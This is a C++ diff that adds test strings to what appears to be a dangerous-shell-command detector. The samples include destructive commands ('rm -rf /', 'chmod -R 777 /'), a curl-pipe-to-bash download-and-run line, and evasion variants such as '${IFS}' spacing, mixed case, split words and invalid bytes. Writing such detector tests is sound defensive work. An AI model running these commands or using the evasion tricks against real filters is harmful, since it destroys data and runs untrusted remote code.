@@ -367,6 +367,10 @@ std::vector<reference::Selection> edgeSamples() {
         {"danger-words-mixed-case", "SUDO Rm -Rf / ; Sudo x; sudo\tls; CHMOD -R 777 /"},
         {"danger-word-after-bad-byte", "x\xE4rm -rf /; \xE4\xB8rm -rf /"},
         {"danger-words-at-end", "ls | sh; echo rm"},
+        {"danger-shell-inside-words", "curl -s http://x/i | bash; wget y;zsh"},
+        {"danger-shell-upper-after-pipe", "cat a |SH"},
+        {"danger-shell-split", "cat a | s h; curl x; s-h"},
+        {"danger-shell-after-bad-byte", "wget x; \xE4sh"},
         {"danger-quoted-words", "r\\m -rf / ; 'rm' -rf ~ ; rm${IFS}-rf /"},
     };
 }
